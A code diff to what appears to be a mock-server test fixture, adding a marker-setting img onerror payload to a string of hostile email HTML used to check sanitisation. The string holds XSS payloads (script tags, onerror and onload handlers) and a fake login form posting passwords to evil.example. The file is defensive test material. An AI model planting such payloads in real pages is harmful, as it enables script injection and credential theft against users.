@@ -12,6 +12,7 @@ import { http, type RequestHandler } from 'msw';
 import { db } from '../db';
 import { API, type Fields, fail, ok, validationError } from '../http_util';
 import { type FakeLead, userAndLead } from './leads';
+import { HOSTILE_RAN_ATTRIBUTE } from './hostile';
 import { canEdit } from './rights';
 
 /** One attachment as the server received it. */
@@ -140,6 +141,7 @@ export const HOSTILE_MAIL_HTML =
   "<script>parent.document.title = 'pwned';</script>" +
   "<script >parent.document.title = 'pwned';</script >" +
   "<img/src=x/onerror=parent.document.title='pwned'>" +
+  `<img src="x" onerror="document.documentElement.setAttribute('${HOSTILE_RAN_ATTRIBUTE}','img')">` +
   '<svg onload="parent.document.title=1"><circle r="4"/></svg>' +
   '<form action="https://evil.example/steal"><input name="password"><button>Log in</button></form>' +
   '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x.swf"></object>' +
